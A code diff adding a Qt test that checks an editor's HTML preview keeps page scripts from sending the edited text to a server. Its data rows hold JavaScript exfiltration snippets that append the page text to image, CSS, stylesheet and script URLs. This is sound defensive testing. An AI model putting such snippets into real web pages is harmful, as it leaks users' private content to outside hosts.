@@ -13,6 +13,7 @@
 #include "tests/guitest.h"
 #include "tests/webtest.h"
 
+#include <QImage>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
@@ -173,6 +174,57 @@ private Q_SLOTS:
         others.removeAll(style);
         QCOMPARE(others, QStringList());
         QVERIFY(shownText(*m_pane).contains(QLatin1String("secret text")));
+    }
+
+    // What the document's scripts add loads nothing, carrying the text
+    // being edited or not: an image made by script, a CSS url() a script
+    // sets, a stylesheet or a script it adds, the markup's own image sent
+    // to another address; the image the markup names still shows.
+    void previewScriptsLoadNothing_data()
+    {
+        QTest::addColumn<QString>("attempt"); // $/: the server's address
+        QTest::newRow("image made by script") << "new Image().src = '$/leak.png?' + text;";
+        QTest::newRow("CSS url() set by script") << "document.body.style.backgroundImage = 'url($/leak.png?' + text + ')';";
+        QTest::newRow("stylesheet added") << "var l = document.createElement('link'); l.rel = 'stylesheet';"
+                                             " l.href = '$/leak.css?' + text; document.head.appendChild(l);";
+        QTest::newRow("style element added")
+            << "var s = document.createElement('style'); s.textContent = '@import url($/leak.css?' + text + ');"
+               " p { background: url($/leak.png?' + text + '); }'; document.head.appendChild(s);";
+        QTest::newRow("script added") << "var s = document.createElement('script'); s.src = '$/leak.js?' + text;"
+                                         " document.head.appendChild(s);";
+        QTest::newRow("the markup's image sent elsewhere")
+            << "document.getElementById('moved').src = '$/i.png?' + text;";
+    }
+    void previewScriptsLoadNothing()
+    {
+        QFETCH(QString, attempt);
+        QTemporaryDir site;
+        QImage pixel(4, 4, QImage::Format_RGB32);
+        pixel.fill(Qt::red);
+        QVERIFY(pixel.save(site.filePath(QStringLiteral("i.png"))));
+        webtest::LocalWebServer server;
+        QVERIFY2(server.start(site.path()), "the local web server did not start");
+        const QString base = server.url(QString()).toString();
+        const QString text =
+            QStringLiteral("<html><head></head><body>\n<p>secret text</p><img id='own' src='$/i.png'><img id='moved' src='$/i.png'>\n"
+                           "<script>\nvar text = encodeURIComponent(document.body.innerText);\n"
+                           "setTimeout(function() { %1 window.tried = true; }, 300);\n"
+                           "</script></body></html>")
+                .arg(attempt)
+                .replace(QLatin1String("$/"), base);
+        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
+        m_pane->setEditor(html.get());
+        const QString image = QStringLiteral("GET /i.png HTTP/1.1");
+        QTRY_VERIFY_WITH_TIMEOUT(server.requests().contains(image), 20000);
+        HTMLView *page = previewtest::helpView(*m_pane->view())->page();
+        QTRY_COMPARE_WITH_TIMEOUT(webtest::evaluate(*page, QStringLiteral("window.tried === true")).toBool(), true, 20000);
+        // Nothing else arrives in the seconds that follow, and the
+        // markup's image shows.
+        QTest::qWait(2000);
+        QStringList others = server.requests();
+        others.removeAll(image);
+        QCOMPARE(others, QStringList());
+        QCOMPARE(webtest::evaluate(*page, QStringLiteral("document.getElementById('own').naturalWidth")).toInt(), 4);
     }
 
 private:
